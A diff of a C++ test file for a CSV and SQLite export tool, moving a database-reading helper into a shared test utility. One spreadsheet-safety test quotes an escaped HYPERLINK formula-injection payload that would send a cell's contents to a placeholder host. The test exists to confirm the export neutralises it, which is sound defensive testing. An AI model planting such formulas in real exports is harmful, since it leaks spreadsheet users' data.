@@ -4,6 +4,7 @@
 #include "receive/csv_output.h"
 #include "receive/entry_times.h"
 #include "testing/cli_run.h"
+#include "testing/lote_outputs.h"
 #include "testing/received_archives.h"
 #include "testing/store_fixture.h"
 
@@ -60,32 +61,6 @@ std::vector<std::string> listing(const std::string& dir)
     std::sort(names.begin(), names.end());
     return names;
 }
-
-struct Db {
-    sqlite3* db = nullptr;
-    explicit Db(const std::string& path)
-    {
-        EXPECT_EQ(sqlite3_open_v2(path.c_str(), &db, SQLITE_OPEN_READONLY, nullptr), SQLITE_OK);
-    }
-    ~Db() { sqlite3_close(db); }
-    std::vector<std::string> column(const std::string& sql) const
-    {
-        std::vector<std::string> out;
-        sqlite3_stmt* s = nullptr;
-        EXPECT_EQ(sqlite3_prepare_v2(db, sql.c_str(), -1, &s, nullptr), SQLITE_OK) << sql << sqlite3_errmsg(db);
-        while (s && sqlite3_step(s) == SQLITE_ROW) {
-            const auto* t = sqlite3_column_text(s, 0);
-            out.push_back(t ? reinterpret_cast<const char*>(t) : "NULL");
-        }
-        sqlite3_finalize(s);
-        return out;
-    }
-    std::string one(const std::string& sql) const
-    {
-        const auto c = column(sql);
-        return c.empty() ? "<nada>" : c.front();
-    }
-};
 
 // --- Spreadsheet safety -----------------------------------------------------
 
@@ -187,7 +162,7 @@ TEST(CsvOutput, ASpreadsheetOpensEveryFileWithoutAFormulaWhileTheDatabaseKeepsTh
     EXPECT_NE(resumo.find("\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"clique\"\")\""), std::string::npos) << resumo;
     EXPECT_NE(readBytes(csv + "/T_0511.csv").find(",12,"), std::string::npos);
 
-    Db d(db);
+    orv::test::SqliteReader d(db);
     const auto names = d.column("SELECT nome FROM arquivos ORDER BY arquivo");
     EXPECT_EQ(names, hostile);
     EXPECT_EQ(d.one("SELECT OBS FROM T_OBS WHERE NUMCAD = '0000000001'"), hostile[1]);
@@ -268,7 +243,7 @@ TEST(SqliteOutput, TwoRunsIntoOneDatabaseKeepOneCurrentArchivePerEstablishment)
     EXPECT_NE(second.out.find("duplicados: 0;"), std::string::npos) << "within the run: none" << second.out;
 
     {
-        Db d(db);
+        orv::test::SqliteReader d(db);
         auto byFile = [&](const std::string& column) {
             std::map<std::string, std::string> out;
             const auto files = d.column("SELECT arquivo FROM arquivos ORDER BY arquivo");
@@ -305,11 +280,11 @@ TEST(SqliteOutput, TwoRunsIntoOneDatabaseKeepOneCurrentArchivePerEstablishment)
 
     // A third run of the first folder again changes nothing but replaces its
     // rows, while an analyst's program holds the database open.
-    Db holder(db);
+    orv::test::SqliteReader holder(db);
     EXPECT_EQ(holder.one("SELECT count(*) FROM arquivos"), "5");
     const auto third = orvRun({"lote", "--sqlite", db, work.file("run1")});
     ASSERT_NE(third.status, 2) << third.err;
-    Db again(db);
+    orv::test::SqliteReader again(db);
     EXPECT_EQ(again.one("SELECT count(*) FROM arquivos"), "5");
     EXPECT_EQ(again.one("SELECT count(*) FROM vigentes_T_CAD"), "3");
     EXPECT_EQ(again.one("SELECT group_concat(vigente, '') FROM (SELECT vigente FROM arquivos ORDER BY arquivo)"),
